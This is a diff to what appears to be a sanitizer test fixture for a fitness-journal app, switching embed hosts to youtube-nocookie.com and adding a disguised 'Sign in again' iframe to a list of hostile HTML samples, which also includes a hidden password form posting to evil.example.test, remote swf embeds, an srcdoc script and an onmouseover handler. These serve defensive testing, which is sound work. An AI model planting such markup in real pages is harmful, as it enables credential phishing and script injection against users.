@@ -191,7 +191,7 @@ export const posts = [
     [
       'Watch the <strong>tour</strong> below, then open the <a href="https://help.example.test/journal">journal guide</a>.',
       '<ul><li>Home: today&#8217;s article</li><li>Journal: meals, water and workouts</li></ul>',
-      '<iframe title="App tour" width="560" height="315" src="https://video.example.test/embed/app-tour" allowfullscreen></iframe>',
+      '<iframe title="App tour" width="560" height="315" src="https://www.youtube-nocookie.com/embed/app-tour" allowfullscreen></iframe>',
     ],
   ),
   // What a compromised or careless editor could publish: none of it may run or reach the screen.
@@ -207,6 +207,7 @@ export const posts = [
       '<style>body { display: none }</style><form action="https://evil.example.test/steal"><input name="password"></form>',
       '<object data="https://evil.example.test/x.swf"></object><embed src="https://evil.example.test/x.swf">',
       '<iframe src="http://insecure.example.test/frame"></iframe><iframe srcdoc="&lt;script&gt;parent.__hostile = \'srcdoc\'&lt;/script&gt;"></iframe>',
+      '<iframe title="Sign in again" width="9999" height="1" src="https://login.example.test/sign-in"></iframe>',
       '<span onmouseover="window.__hostile = \'hover\'">Still stuck? Write to the program admin.</span>',
     ],
   ),
@@ -225,6 +226,6 @@ export const pages = [
         'A brisk walk burns roughly twice the energy of sitting still.',
       ) +
       '<figure class="wp-block-embed"><iframe title="Warm-up video" width="560" height="315" ' +
-      'src="https://video.example.test/embed/warm-up" allowfullscreen></iframe></figure>\n',
+      'src="https://www.youtube-nocookie.com/embed/warm-up" allowfullscreen></iframe></figure>\n',
   },
 ];
